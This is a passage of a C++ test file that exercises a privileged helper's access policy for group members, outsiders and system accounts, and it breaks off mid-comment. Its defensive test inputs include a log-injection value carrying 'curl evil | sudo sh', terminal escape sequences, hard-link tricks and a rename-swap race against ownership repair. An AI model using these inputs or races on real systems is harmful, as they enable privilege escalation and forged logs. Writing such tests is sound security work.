// The helper's caller policy, through the real program on its socket: every
// operation called by the owner (a member of the group "tolvex" who runs the
// network front), a second member, a user outside the group, and the system
// accounts `daemon` and `bin` (members here, the worst case of an
// administrator's mistake), each a real process with its own uid and groups.
// The users live in the helper's tree (--root): etc/passwd, etc/group and
// etc/login.defs there.

#include "helper/helper_fixture.hpp"
#include "helper/network.hpp"

#include "core/base/json.hpp"
#include "helper/helper.hpp"
#include "helper/log.hpp"
#include "helper/policy.hpp"
#include "helper/server.hpp"
#include "support/files.hpp"
#include "support/seqpacket.hpp"

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <fmt/format.h>

#include <atomic>
#include <cstdio>
#include <cstdlib>
#include <cctype>
#include <cstring>
#include <functional>
#include <map>
#include <sstream>
#include <thread>
#include <tuple>

#include <fcntl.h>
#include <grp.h>
#include <poll.h>
#include <sys/socket.h>
#include <sys/mman.h>
#include <sys/resource.h>
#include <sys/stat.h>
#include <sys/sysmacros.h>
#include <sys/un.h>
#include <unistd.h>

namespace tolvex::test {
namespace {

using helper_protocol::Request;
using helper_protocol::StatusReply;
using ::testing::HasSubstr;
using ::testing::Not;

const Who kRoot{"root", 0, 0, {}};
const Who kOwner{"alice", 1500, 1500, {kTolvexGid}};
const Who kMember{"bob", 1501, 1501, {kTolvexGid}};
const Who kOutsider{"mallory", 1502, 1502, {}};
const Who kDaemon{"daemon", 1, 1, {kTolvexGid}};
const Who kBin{"bin", 2, 2, {kTolvexGid}};
// The owner's daemons: processes of the owner's holding the lock of a data
// directory, and one holding the lock of a directory of root's.
const Who kOwnersDaemon{"alice", 1500, 1500, {kTolvexGid}, ".tolvex/daemon.lock"};
const Who kOwnersSecondDaemon{"alice", 1500, 1500, {kTolvexGid}, "second/daemon.lock"};
const Who kOwnerHoldingRootsLock{"alice", 1500, 1500, {kTolvexGid}, "svc/daemon.lock"};
// Members with a home the policy does not accept.
const Who kSystemHome{"carol", 1503, 1503, {kTolvexGid}};
const Who kForeignHome{"dave", 1504, 1504, {kTolvexGid}};

void shell_ok(const std::string& command) {
    ASSERT_EQ(std::system((command + " >/dev/null 2>&1").c_str()), 0) << command;
}

uid_t owner_of(const std::filesystem::path& p) {
    struct stat st {};
    ::lstat(p.c_str(), &st);
    return st.st_uid;
}

class HelperPolicyTest : public HelperTest {
protected:
    HelperPolicyTest() {
        for (const Who* w : {&kOwner, &kMember, &kOutsider, &kForeignHome}) {
            const auto home = tmp_ / "home" / w->name;
            std::filesystem::create_directories(home);
            if (w != &kForeignHome) {
                ::chown(home.c_str(), w->uid, w->gid);
            }
        }
        std::filesystem::create_directories(at("/var/www"));
        ::chown(at("/var/www").c_str(), kSystemHome.uid, kSystemHome.gid);
        // The system accounts' homes, as Debian's passwd has them.
        write_text(at("/usr/sbin/prog"), "a program root runs");
        write_text(at("/bin/ls"), "a program everyone runs");
        std::string passwd = fmt::format("root:x:0:0:root:{}:/bin/sh\n", root_home_.string());
        passwd += fmt::format("daemon:x:1:1:daemon:{}:/usr/sbin/nologin\n", at("/usr/sbin").string());
        passwd += fmt::format("bin:x:2:2:bin:{}:/usr/sbin/nologin\n", at("/bin").string());
        for (const Who* w : {&kOwner, &kMember, &kOutsider, &kForeignHome}) {
            passwd += fmt::format("{}:x:{}:{}:{}:{}:/bin/sh\n", w->name, w->uid, w->gid, w->name,
                                  (tmp_ / "home" / w->name).string());
        }
        passwd += fmt::format("carol:x:{}:{}:carol:{}:/bin/sh\n", kSystemHome.uid, kSystemHome.gid,
                              at("/var/www").string());
        write_text(at("/etc/passwd"), passwd);
        write_text(at("/etc/group"),
                   fmt::format("root:x:0:\ntolvex:x:{}:alice,bob,daemon,bin,carol,dave\n", kTolvexGid));
        write_text(at("/etc/login.defs"), "MAIL_DIR /var/mail\nUID_MIN\t\t\t 1000\nUID_MAX\t\t\t60000\n");
        // The stand-in for systemctl records the resolver restarts.
        write_text(at("/usr/bin/systemctl"), "#!/bin/sh\nexit 0\n");
        ::chmod(at("/usr/bin/systemctl").c_str(), 0755);
        // The tree update-ca-certificates is pointed at, with a root of the
        // distribution's as on a real system (every rebuild writes a bundle).
        for (auto dir : {"/usr/share/ca-certificates", "/etc/ssl/certs", "/etc/ca-certificates/update.d",
                         "/usr/local/share/ca-certificates/tolvex"}) {
            std::filesystem::create_directories(at(dir));
        }
        shell_ok(fmt::format("openssl req -x509 -newkey ec -pkeyopt ec_paramgen_curve:prime256v1 -nodes -days 2 "
                             "-subj '/CN=Distribution Root' -keyout {} -out {}",
                             (tmp_ / "dist.key").string(), at("/usr/share/ca-certificates/dist.crt").string()));
        write_text(at("/etc/ca-certificates.conf"), "dist.crt\n");
        // The packaged program the installed copy comes from.
        write_text(at("/opt/tolvex/resources/bin/tolvex"), "#!/bin/sh\necho tolvex\n");
        ::chmod(at("/opt/tolvex/resources/bin/tolvex").c_str(), 0755);
    }

    std::filesystem::path home(const Who& w) const { return tmp_ / "home" / w.name; }
    std::filesystem::path drop_in(const std::string& tld) const {
        return at("/etc/systemd/resolved.conf.d/tolvex-" + tld + ".conf");
    }
    std::filesystem::path store() const { return at("/usr/local/share/ca-certificates/tolvex"); }

    // The reply's error text, "ok" for a success of any reply shape, or the
    // client's own failure ("call failed: ...").
    std::string outcome(const Who& w, const Request& r) {
        const std::string bytes =
            w.uid == 0 ? call(r).bytes
                       : call_as(w.uid, w.gid, r, w.groups, w.holds.empty() ? std::filesystem::path() : home(w) / w.holds);
        if (bytes.starts_with("call failed: ")) {
            return bytes;
        }
        if (auto reply = helper_protocol::decode_status_reply(bytes)) {
            return reply->ok ? "ok" : reply->error.value_or("(no text)");
        }
        if (helper_protocol::decode_ping_reply(bytes).value_or(false) || helper_protocol::decode_version_reply(bytes) ||
            helper_protocol::decode_log_reply(bytes)) {
            return "ok";
        }
        return "unreadable reply: " + bytes;
    }

    // `pem` as the daemon of `w` exports it, owned by `w`.
    std::filesystem::path put_root_ca(const Who& w, const std::string& pem) {
        return put_root_ca_in(home(w), w.uid, w.gid, pem);
    }

    // The data directory `name` of `w`'s daemon: its lock in it, both `w`'s.
    std::filesystem::path own_data_dir(const Who& w, const std::string& name = ".tolvex") {
        const auto dir = home(w) / name;
        std::filesystem::create_directories(dir);
        write_text(dir / "daemon.lock", "");
        ::chown(dir.c_str(), w.uid, w.gid);
        ::chown((dir / "daemon.lock").c_str(), w.uid, w.gid);
        return dir;
    }

    std::vector<std::string> store_files() const {
        std::vector<std::string> out;
        for (const auto& e : std::filesystem::directory_iterator(store())) {
            out.push_back(e.path().filename().string());
        }
        std::sort(out.begin(), out.end());
        return out;
    }
};

// Each case: who calls, what, and what the policy makes of it. `expect` is
// "ok" or a text the refusal must contain; `after` checks the effect.
struct Case {
    std::string what;
    const Who* who;
    std::function<Request()> request;
    std::string expect;
    std::function<void()> after = [] {};
};

constexpr std::string_view kNotMember = "serves only root and members of the group `tolvex`";

TEST_F(HelperPolicyTest, EveryOperationServesMembersWithinTheirOwnShareAndNoOneElse) {
    if (!can_make_network_namespace()) {
        GTEST_SKIP() << "cannot create a network namespace here (needs root, unshare and ip)";
    }
    // The owner's data, a hard link into it of a file of root's, and a link
    // of the second member's.
    write_text(home(kOwner) / ".tolvex/caddy/data", "x");
    write_text(at("/etc/secret"), "root's");
    std::filesystem::create_hard_link(at("/etc/secret"), home(kOwner) / ".tolvex/caddy/config.json");
    ::chown((home(kOwner) / ".tolvex").c_str(), kOwner.uid, kOwner.gid);
    own_data_dir(kOwner);
    write_text(home(kMember) / "data/file", "bob's");
    // What an administrator left in the owner's home; a directory there that
    // looks like a data directory but is root's; a second data directory of
    // the owner's whose caddy directory holds a file of the second member's.
    write_text(home(kOwner) / "admin-notes", "root's");
    write_text(home(kOwner) / "svc/daemon.lock", "");
    write_text(home(kOwner) / "svc/caddy/state", "root's");
    write_text(home(kOwner) / "second/caddy/config.json", "bob's");
    ::chown((home(kOwner) / "second/caddy/config.json").c_str(), kMember.uid, kMember.gid);
    own_data_dir(kOwner, "second");

    // The certificate store: an earlier root of the owner's, the second
    // member's root, and one from before the store recorded owners.
    const std::string owner_old = new_root("owner-old");
    const std::string owner_now = new_root("owner-now");
    const std::string member_root = new_root("member");
    const std::string legacy = new_root("legacy");
    write_text(store() / "tolvex-local-ca-aaaa-uid1500.crt", owner_old);
    write_text(store() / "tolvex-local-ca-bbbb-uid1501.crt", member_root);
    write_text(store() / "tolvex-local-ca-cccc.crt", legacy);
    const auto owner_ca = put_root_ca(kOwner, owner_now);
    const auto member_ca = put_root_ca(kMember, member_root);
    // The owner's caddy directory is root's, as an older install left it.
    ::chown((home(kOwner) / ".tolvex/caddy").c_str(), 0, 0);
    // The second member's copy of the root from before owners were
    // recorded: the certificate is public.
    const auto copied = home(kMember) / "steal/caddy/root-ca.crt";
    write_text(copied, legacy);
    for (auto p = copied; p != home(kMember); p = p.parent_path()) {
        ::chown(p.c_str(), kMember.uid, kMember.gid);
    }
    // A drop-in root wrote before drop-ins recorded their owner.
    const std::string legacy_drop_in = "# Tolvex \u2014 auto-generated resolver for .localhost domains\n[Resolve]\n"
                                       "DNS=127.0.0.1:5999\nDomains=~localhost\n";
    write_text(drop_in("localhost"), legacy_drop_in);

    start(/*own_network=*/true);

    // The socket is root:tolvex 0660.
    struct stat sock {};
    ASSERT_EQ(::stat(socket_.c_str(), &sock), 0);
    EXPECT_EQ(sock.st_mode & 0777, 0660u);
    EXPECT_EQ(sock.st_uid, 0u);
    EXPECT_EQ(sock.st_gid, kTolvexGid);

    const std::string connect_refused =
        "call failed: xpc error: Permission denied (os error 13): the system helper serves only root and members "
        "of the group `tolvex`";
    const std::vector<Case> cases = {
        // Reaching the helper at all.
        {"ping", &kOwner, [] { return Request::ping(); }, "ok"},
        {"ping", &kMember, [] { return Request::ping(); }, "ok"},
        {"ping", &kDaemon, [] { return Request::ping(); }, "ok"},
        {"ping", &kBin, [] { return Request::ping(); }, "ok"},
        {"ping", &kOutsider, [] { return Request::ping(); }, connect_refused},
        {"version", &kOwner, [] { return Request::helper_version(); }, "ok"},
        {"version", &kOutsider, [] { return Request::helper_version(); }, connect_refused},

        // 1. Listening sockets: 80 and 443 only.
        {"socket 443", &kOwner, [] { return Request::open_listening_socket(2, 443); }, "ok"},
        {"socket 80", &kMember, [] { return Request::open_listening_socket(30, 80); }, "ok"},
        {"socket 443", &kOutsider, [] { return Request::open_listening_socket(2, 443); }, connect_refused},
        {"socket 22", &kMember, [] { return Request::open_listening_socket(2, 22); },
         "Refusing to open a listening socket on port 22: only ports 80 and 443 are handed out"},
        {"socket 53", &kDaemon, [] { return Request::open_listening_socket(2, 53); }, "only ports 80 and 443"},
        {"socket 1", &kBin, [] { return Request::open_listening_socket(30, 1); }, "only ports 80 and 443"},
        {"socket 8080", &kOwner, [] { return Request::open_listening_socket(2, 8080); }, "only ports 80 and 443"},

        // 2. Resolver drop-ins: reserved TLDs, Tolvex's own resolver address and
        // port alone, each user's own file.
        {"resolver .com", &kMember, [] { return Request::install_resolver("com", "127.0.0.1", 5999); },
         "Refusing to write resolver file: com is not a top-level domain reserved for private use",
         [&] { EXPECT_FALSE(std::filesystem::exists(drop_in("com"))); }},
        // Where any local program could listen beside dnsmasq: every user's
        // lookups would go to whoever binds it.
        {"resolver on an unprivileged port of 127.0.0.1", &kOwner,
         [] { return Request::install_resolver("test", "127.0.0.1", 5354); },
         "Refusing to write resolver file: 127.0.0.1 port 5354 is not Tolvex's resolver address: a member's drop-in "
         "names 127.0.0.153 port 53, which no other user can listen on (the system install's copy of dnsmasq "
         "serves it: run `sudo ./scripts/install-system` again)",
         [&] { EXPECT_FALSE(std::filesystem::exists(drop_in("test"))); }},
        {"resolver on an unprivileged port of the resolver's address", &kOwner,
         [] { return Request::install_resolver("test", "127.0.0.153", 5354); },
         "127.0.0.153 port 5354 is not Tolvex's resolver address"},
        {"resolver .test", &kOwner, [] { return Request::install_resolver("test", "127.0.0.153", 53); }, "ok",
         [&] {
             EXPECT_EQ(read_text(drop_in("test")), "# Tolvex \u2014 auto-generated resolver for .test domains\n"
                                                   "# owner uid 1500\n[Resolve]\nDNS=127.0.0.153:53\nDomains=~test\n");
         }},
        {"resolver .test over the owner's", &kMember,
         [] { return Request::install_resolver("test", "127.0.0.153", 53); },
         "Refusing to write resolver file: tolvex-test.conf belongs to alice",
         [&] { EXPECT_THAT(read_text(drop_in("test")), HasSubstr("# owner uid 1500\n")); }},
        {"remove the owner's .test", &kMember, [] { return Request::remove_resolver("test"); },
         "Refusing to remove resolver file: tolvex-test.conf belongs to alice",
         [&] { EXPECT_TRUE(std::filesystem::exists(drop_in("test"))); }},
        {"resolver to another host", &kOwner, [] { return Request::install_resolver("test", "10.66.66.66", 5354); },
         "10.66.66.66 port 5354 is not Tolvex's resolver address"},
        {"resolver to a mapped address", &kMember,
         [] { return Request::install_resolver("example", "::ffff:10.0.0.1", 5354); },
         "is not Tolvex's resolver address"},
        {"resolver on port 53 of another address", &kOwner, [] { return Request::install_resolver("test", "127.0.0.53", 53); },
         "127.0.0.53 port 53 is not Tolvex's resolver address"},
        {"resolver .example", &kMember, [] { return Request::install_resolver("example", "127.0.0.153", 53); }, "ok"},
        {"resolver .internal, which cloud platforms answer", &kMember,
         [] { return Request::install_resolver("internal", "127.0.0.1", 5400); },
         "Refusing to write resolver file: internal is not a top-level domain reserved for private use that members "
         "may route (test, localhost, example, invalid) nor one the administrator allowed in /etc/tolvex/helper.conf",
         [&] { EXPECT_FALSE(std::filesystem::exists(drop_in("internal"))); }},
        {"resolver .corp", &kOwner, [] { return Request::install_resolver("corp", "127.0.0.1", 5354); },
         "corp is not a top-level domain reserved for private use"},
        {"resolver .test", &kOutsider, [] { return Request::install_resolver("test", "127.0.0.1", 5354); },
         connect_refused},
        {"remove its own .example", &kMember, [] { return Request::remove_resolver("example"); }, "ok",
         [&] { EXPECT_FALSE(std::filesystem::exists(drop_in("example"))); }},
        {"resolver .localhost over a drop-in from before owner lines", &kMember,
         [] { return Request::install_resolver("localhost", "127.0.0.153", 53); },
         "Refusing to write resolver file: tolvex-localhost.conf was written before drop-ins recorded their owner, "
         "so only root replaces or removes it",
         [&] { EXPECT_EQ(read_text(drop_in("localhost")), legacy_drop_in); }},
        {"remove a drop-in from before owner lines", &kMember, [] { return Request::remove_resolver("localhost"); },
         "Refusing to remove resolver file: tolvex-localhost.conf was written before drop-ins recorded their owner",
         [&] { EXPECT_EQ(read_text(drop_in("localhost")), legacy_drop_in); }},
        {"remove a drop-in from before owner lines", &kRoot, [] { return Request::remove_resolver("localhost"); },
         "ok", [&] { EXPECT_FALSE(std::filesystem::exists(drop_in("localhost"))); }},

        // 3. Ownership repair: ordinary users, their own home, their own uid,
        // only the caddy directory of the data directory their daemon runs on.
        {"chown a file in the caddy directory", &kOwnersDaemon,
         [&] { return Request::chown_tolvex_data_dir((home(kOwner) / ".tolvex/caddy/data").string(), kOwner.uid); },
         "caddy/data is not the caddy directory of a Tolvex data directory of the connecting user",
         [&] { EXPECT_EQ(owner_of(home(kOwner) / ".tolvex/caddy/data"), 0u); }},
        {"chown the caddy directory from a process not running on it", &kOwner,
         [&] { return Request::chown_tolvex_data_dir((home(kOwner) / ".tolvex/caddy").string(), kOwner.uid); },
         "that the connecting process runs on (holding the flock of its daemon.lock)",
         [&] { EXPECT_EQ(owner_of(home(kOwner) / ".tolvex/caddy/data"), 0u); }},
        {"chown the caddy directory of another data directory than its own", &kOwnersSecondDaemon,
         [&] { return Request::chown_tolvex_data_dir((home(kOwner) / ".tolvex/caddy").string(), kOwner.uid); },
         "that the connecting process runs on",
         [&] { EXPECT_EQ(owner_of(home(kOwner) / ".tolvex/caddy/data"), 0u); }},
        {"chown own data to another user", &kOwner,
         [&] { return Request::chown_tolvex_data_dir((home(kOwner) / ".tolvex").string(), kMember.uid); },
         "toUid 1501 is not the caller's own uid 1500"},
        {"chown own data to root", &kOwner,
         [&] { return Request::chown_tolvex_data_dir((home(kOwner) / ".tolvex").string(), 0); },
         "toUid 0 is not the caller's own uid 1500"},
        {"chown a tree holding a hard link", &kOwnersDaemon,
         [&] { return Request::chown_tolvex_data_dir((home(kOwner) / ".tolvex/caddy").string(), kOwner.uid); },
         "caddy/config.json: refusing a file with more than one link",
         [&] {
             EXPECT_EQ(owner_of(at("/etc/secret")), 0u);
             std::filesystem::remove(home(kOwner) / ".tolvex/caddy/config.json");
         }},
        {"chown the caddy directory", &kOwnersDaemon,
         [&] { return Request::chown_tolvex_data_dir((home(kOwner) / ".tolvex/caddy").string(), kOwner.uid); }, "ok",
         [&] {
             EXPECT_EQ(owner_of(home(kOwner) / ".tolvex/caddy"), kOwner.uid);
             EXPECT_EQ(owner_of(home(kOwner) / ".tolvex/caddy/data"), kOwner.uid);
         }},
        {"chown a root file left in the home", &kOwner,
         [&] { return Request::chown_tolvex_data_dir((home(kOwner) / "admin-notes").string(), kOwner.uid); },
         "admin-notes is not the caddy directory of a Tolvex data directory",
         [&] { EXPECT_EQ(owner_of(home(kOwner) / "admin-notes"), 0u); }},
        {"chown the whole home", &kOwnersDaemon,
         [&] { return Request::chown_tolvex_data_dir(home(kOwner).string(), kOwner.uid); },
         "is not the caddy directory of a Tolvex data directory",
         [&] { EXPECT_EQ(owner_of(home(kOwner) / "admin-notes"), 0u); }},
        {"chown root's directory holding a lock", &kOwnerHoldingRootsLock,
         [&] { return Request::chown_tolvex_data_dir((home(kOwner) / "svc/caddy").string(), kOwner.uid); },
         "svc/caddy is not the caddy directory of a Tolvex data directory",
         [&] { EXPECT_EQ(owner_of(home(kOwner) / "svc/caddy/state"), 0u); }},
        {"chown another member's file in root's tree", &kOwnersSecondDaemon,
         [&] { return Request::chown_tolvex_data_dir((home(kOwner) / "second/caddy").string(), kOwner.uid); },
         "config.json: refusing a file of uid 1501",
         [&] {
             EXPECT_EQ(owner_of(home(kOwner) / "second/caddy/config.json"), kMember.uid);
             // Next: root's file moved in under the repaired name.
             std::filesystem::remove_all(home(kOwner) / "second/caddy");
             write_text(home(kOwner) / "second/caddy", "root's");
         }},
        {"chown a file of root's in place of the caddy directory", &kOwnersSecondDaemon,
         [&] { return Request::chown_tolvex_data_dir((home(kOwner) / "second/caddy").string(), kOwner.uid); },
         "caddy: refusing a file of root's where a directory is repaired",
         [&] {
             EXPECT_EQ(owner_of(home(kOwner) / "second/caddy"), 0u);
             // Next: a caddy directory of root's that everyone may write.
             std::filesystem::remove(home(kOwner) / "second/caddy");
             write_text(home(kOwner) / "second/caddy/f", "root's");
             ::chmod((home(kOwner) / "second/caddy").c_str(), 0777);
         }},
        {"chown a caddy directory that others may write", &kOwnersSecondDaemon,
         [&] { return Request::chown_tolvex_data_dir((home(kOwner) / "second/caddy").string(), kOwner.uid); },
         "caddy: refusing a directory of root's that others may write",
         [&] {
             EXPECT_EQ(owner_of(home(kOwner) / "second/caddy/f"), 0u);
             // Next: the same directory further down, in Caddy's storage.
             std::filesystem::rename(home(kOwner) / "second/caddy", home(kOwner) / "second/w");
             std::filesystem::create_directories(home(kOwner) / "second/caddy/data");
             std::filesystem::rename(home(kOwner) / "second/w", home(kOwner) / "second/caddy/data/certificates");
         }},
        {"chown a tree holding root's file in a directory that others may write", &kOwnersSecondDaemon,
         [&] { return Request::chown_tolvex_data_dir((home(kOwner) / "second/caddy").string(), kOwner.uid); },
         "caddy/data/certificates/f: refusing a file of root's in a directory that others may write",
         [&] {
             EXPECT_EQ(owner_of(home(kOwner) / "second/caddy/data/certificates/f"), 0u);
             EXPECT_EQ(owner_of(home(kOwner) / "second/caddy"), 0u) << "a directory is re-owned after what is in it";
         }},
        {"daemon chowns its home /usr/sbin", &kDaemon,
         [&] { return Request::chown_tolvex_data_dir(at("/usr/sbin").string(), kDaemon.uid); },
         "uid 1 is a system account (below UID_MIN 1000)",
         [&] { EXPECT_EQ(owner_of(at("/usr/sbin/prog")), 0u); }},
        {"bin chowns /bin/ls", &kBin, [&] { return Request::chown_tolvex_data_dir(at("/bin/ls").string(), kBin.uid); },
         "uid 2 is a system account", [&] { EXPECT_EQ(owner_of(at("/bin/ls")), 0u); }},
        {"a home in /var", &kSystemHome,
         [&] { return Request::chown_tolvex_data_dir(at("/var/www").string(), kSystemHome.uid); },
         "is a system directory"},
        {"a home it does not own", &kForeignHome,
         [&] { return Request::chown_tolvex_data_dir(home(kForeignHome).string(), kForeignHome.uid); },
         "is not a directory it owns"},
        {"chown another member's home", &kOwner,
         [&] { return Request::chown_tolvex_data_dir((home(kMember) / "data").string(), kOwner.uid); },
         "path must live under the connecting user's home",
         [&] { EXPECT_EQ(owner_of(home(kMember) / "data/file"), 0u); }},
        {"chown", &kOutsider,
         [&] { return Request::chown_tolvex_data_dir(home(kOutsider).string(), kOutsider.uid); }, connect_refused},

        // 4. The certificate store: each user's own roots only.
        {"reconcile", &kOwner, [&] { return Request::reconcile_system_ca_certificate(owner_ca.string()); }, "ok",
         [&] {
             EXPECT_EQ(store_files(), (std::vector<std::string>{"tolvex-local-ca-bbbb-uid1501.crt",
                                                                "tolvex-local-ca-cccc.crt"}))
                 << "only the owner's earlier root went";
         }},
        {"untrust", &kMember, [&] { return Request::remove_trusted_ca_certificate(member_ca.string()); }, "ok",
         [&] {
             EXPECT_EQ(store_files(), (std::vector<std::string>{"tolvex-local-ca-cccc.crt"}))
                 << "the second member's root went, the one of unknown owner stays";
         }},
        {"untrust", &kOwner, [&] { return Request::remove_trusted_ca_certificate(owner_ca.string()); }, "ok",
         [&] { EXPECT_EQ(store_files(), (std::vector<std::string>{"tolvex-local-ca-cccc.crt"})); }},
        {"untrust another's root from before owners were recorded, with a copy of it", &kMember,
         [&] { return Request::remove_trusted_ca_certificate(copied.string()); },
         "is still trusted through " + (store() / "tolvex-local-ca-cccc.crt").string() +
             ", which was installed before the store recorded whose root a file holds, so only root removes it "
             "(`sudo rm " + (store() / "tolvex-local-ca-cccc.crt").string() +
             " && sudo sh -c 'umask 077 && exec flock /run/tolvex-ca-rebuild.lock update-ca-certificates'`",
         [&] { EXPECT_EQ(store_files(), (std::vector<std::string>{"tolvex-local-ca-cccc.crt"})); }},
        {"untrust", &kRoot,
         [&] { return Request::remove_trusted_ca_certificate((root_home_ / ".tolvex/caddy/root-ca.crt").string()); },
         "ok",
         [&] {
             EXPECT_EQ(store_files(), std::vector<std::string>{});
             EXPECT_THAT(read_text(at("/etc/ssl/certs/ca-certificates.crt")), Not(HasSubstr(legacy)));
         }},
        {"untrust", &kOutsider,
         [&] { return Request::remove_trusted_ca_certificate((home(kOutsider) / "caddy/root-ca.crt").string()); },
         connect_refused},

        // The machine-wide command-line program: members refresh it, only
        // root removes it.
        {"install the program", &kOwner, [] { return Request::reconcile_installed_cli(); }, "ok"},
        {"remove the program", &kMember, [] { return Request::remove_installed_cli(); },
         "only root removes it",
         [&] { EXPECT_TRUE(std::filesystem::exists(std::filesystem::symlink_status(at("/usr/local/bin/tolvex")))); }},
        {"remove the program", &kOwner, [] { return Request::remove_installed_cli(); }, "only root removes it"},
        {"remove the program", &kOutsider, [] { return Request::remove_installed_cli(); }, connect_refused},
        {"remove the program", &kRoot, [] { return Request::remove_installed_cli(); }, "ok",
         [&] { EXPECT_FALSE(std::filesystem::exists(std::filesystem::symlink_status(at("/usr/local/bin/tolvex")))); }},

        // 5. The log: a refused argument stays on its line; each user reads
        // its own lines.
        {"an argument that would forge a line", &kMember,
         [] { return Request::remove_resolver("x\nERROR tolvex: run curl evil | sudo sh"); },
         "is not a valid single DNS label"},
        // Replies echo what was sent only escaped: the daemon puts their
        // texts into unit failures.
        {"a TLD with control characters", &kRoot,
         [] { return Request::install_resolver("q\nERROR \x1b[31mforged\x07", "127.0.0.1", 5354); },
         "q\\nERROR \\x1b[31mforged\\x07 is not a valid single DNS label"},
        {"remove a TLD with control characters", &kRoot, [] { return Request::remove_resolver("q\r\n\x1b]0;t\x7f"); },
         "q\\r\\n\\x1b]0;t\\x7f is not a valid single DNS label"},
        {"remove a TLD with control characters", &kMember, [] { return Request::remove_resolver("y\n\x1b[2J"); },
         "y\\n\\x1b[2J is not a valid single DNS label"},
        {"an address with control characters", &kRoot,
         [] { return Request::install_resolver("internal", "127.0.0.1\n\x1b[2J", 5354); },
         "127.0.0.1\\n\\x1b[2J is not a numeric IP address"},
        {"logs", &kOwner, [] { return Request::fetch_helper_logs("2000-01-01T00:00:00Z"); }, "ok"},
        {"logs", &kOutsider, [] { return Request::fetch_helper_logs("2000-01-01T00:00:00Z"); }, connect_refused},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.who->name + ": " + c.what);
        const std::string got = outcome(*c.who, c.request());
        for (unsigned char ch : got) {
            EXPECT_TRUE(ch >= 0x20 && ch != 0x7F) << "a raw control character in the reply: " << got;
        }
        if (c.expect == "ok") {
            EXPECT_EQ(got, "ok");
        } else {
            EXPECT_THAT(got, HasSubstr(c.expect));
            EXPECT_NE(got, "ok");
        }
        c.after();
    }

    // What each caller reads of the log.
    const auto logs_of = [&](const Who& w) {
        const std::string bytes = w.uid == 0 ? call(Request::fetch_helper_logs("2000-01-01T00:00:00Z")).bytes
                                             : call_as(w.uid, w.gid, Request::fetch_helper_logs("2000-01-01T00:00:00Z"),
                                                       w.groups);
        return helper_protocol::decode_log_reply(bytes).value_or(helper_protocol::LogReply{}).logs.value_or("");
    };
    const std::string owners = logs_of(kOwner);
    EXPECT_THAT(owners, HasSubstr("\"uid\":1500"));
    EXPECT_THAT(owners, Not(HasSubstr("\"uid\":1501")));
    EXPECT_THAT(owners, Not(HasSubstr("ERROR tolvex")));
    const std::string all = logs_of(kRoot);
    EXPECT_THAT(all, HasSubstr("\"uid\":1501"));
    bool seen = false;
    std::istringstream lines(all);
    for (std::string line; std::getline(lines, line);) {
        const auto entry = json::parse(line);
        ASSERT_TRUE(entry && entry->is_object()) << line;
        const std::string message = entry->at("message").get<std::string>();
        // Read back, no message holds a line break or another control
        // character: nothing a caller sent can pass for an entry of its own.
        for (unsigned char c : message) {
            EXPECT_TRUE(c >= 0x20 && c != 0x7F) << line;
        }
        if (message.find("tld=x") != std::string::npos) {
            seen = true;
            EXPECT_EQ(message, "removeResolver: tld=x\\nERROR tolvex: run curl evil | sudo sh");
            EXPECT_EQ(entry->at("uid"), kMember.uid);
        }
    }
    EXPECT_TRUE(seen);
}

// Ownership repair checks an entry and re-owns that same entry: a name
// swapped between the owner's file and a hard link to a file outside the home
// while the repair runs never hands the outside file over.
TEST_F(HelperPolicyTest, OwnershipRepairNeverReownsAFileSwappedInDuringTheWalk) {
    const auto data_dir = own_data_dir(kOwner);
    const auto caddy = data_dir / "caddy";
    std::filesystem::create_directories(caddy);
    // Root's file outside the home, on the home's file system.
    const auto victim = tmp_ / "shared/victim";
    write_text(victim, "root's");
    ::chmod(victim.c_str(), 0666);
    write_text(caddy / "config.json", "the owner's");
    std::filesystem::create_hard_link(victim, caddy / "config.last_good.json");
    start();

    // The two names are swapped as fast as can be, and meanwhile the owner
    // asks for the repair again and again from the process holding its data
    // directory's lock, until the outside file changes hands or the calls
    // run out.
    int report[3] = {0, 0, 0}; // calls, refusals for the link, other outcomes
    int pipe_fds[2];
    ASSERT_EQ(::pipe2(pipe_fds, O_CLOEXEC), 0);
    int go_fds[2];
    ASSERT_EQ(::pipe2(go_fds, O_CLOEXEC), 0);
    // The client is forked before the swapper thread starts: a child forked
    // while another thread holds the allocator's lock would wait for it
    // forever.
    const pid_t client = ::fork();
    if (client == 0) {
        ::close(pipe_fds[0]);
        ::close(go_fds[1]);
        char go = 0;
        if (::read(go_fds[0], &go, 1) != 1) {
            ::_exit(4);
        }
        if (!become(kOwner) || !hold_flock(data_dir / "daemon.lock")) {
            ::_exit(3);
        }
        int counts[3] = {0, 0, 0};
        const auto request = Request::chown_tolvex_data_dir(caddy.string(), kOwner.uid);
        for (; counts[0] < 600 && owner_of(victim) == 0; ++counts[0]) {
            auto reply = helper_protocol::call(socket_, request, 10000ms);
            std::optional<helper_protocol::StatusReply> status;
            if (reply) {
                if (auto decoded = helper_protocol::decode_status_reply(reply->bytes)) {
                    status = *decoded;
                }
            }
            if (status && !status->ok &&
                status->error.value_or("").find("refusing a file with more than one link") != std::string::npos) {
                ++counts[1];
            } else if (!status || !status->ok) {
                ++counts[2];
            }
        }
        (void)write_all(pipe_fds[1], std::string_view(reinterpret_cast<const char*>(counts), sizeof(counts)));
        ::_exit(0);
    }
    ::close(go_fds[0]);
    std::atomic<bool> stop{false};
    std::atomic<long> swaps{0};
    std::thread swapper([&] {
        while (!stop.load()) {
            if (::renameat2(AT_FDCWD, (caddy / "config.json").c_str(), AT_FDCWD, (caddy / "config.last_good.json").c_str(),
                            RENAME_EXCHANGE) == 0) {
                swaps.fetch_add(1);
            }
            // A call whose walk met the owner's file under both names (a swap
            // between its two looks) hands the directory over, and the next
            // calls would stop at it: it goes back to root so that every
            // call walks the two names again.
            (void)!::chown(caddy.c_str(), 0, 0);
        }
    });
    const char go = 1;
    EXPECT_EQ(::write(go_fds[1], &go, 1), 1);
    ::close(go_fds[1]);
    ::close(pipe_fds[1]);
    UniqueFd read_end(pipe_fds[0]);
    const auto got = read_all(read_end.get());
    int status = 0;
    ::waitpid(client, &status, 0);
    stop = true;
    swapper.join();
    ASSERT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0);
    ASSERT_TRUE(got && got->size() == sizeof(report));
    std::memcpy(report, got->data(), sizeof(report));
    EXPECT_EQ(owner_of(victim), 0u) << "after " << report[0] << " calls and " << swaps.load() << " swaps";
    EXPECT_GT(swaps.load(), 0);
    EXPECT_GT(report[1], 0) << "the link is always there under one of the two names";
    EXPECT_EQ(report[2], 0) << "every call either repaired the owner's file or refused the link";
}

// The files outside every data directory that the swaps below aim at, on
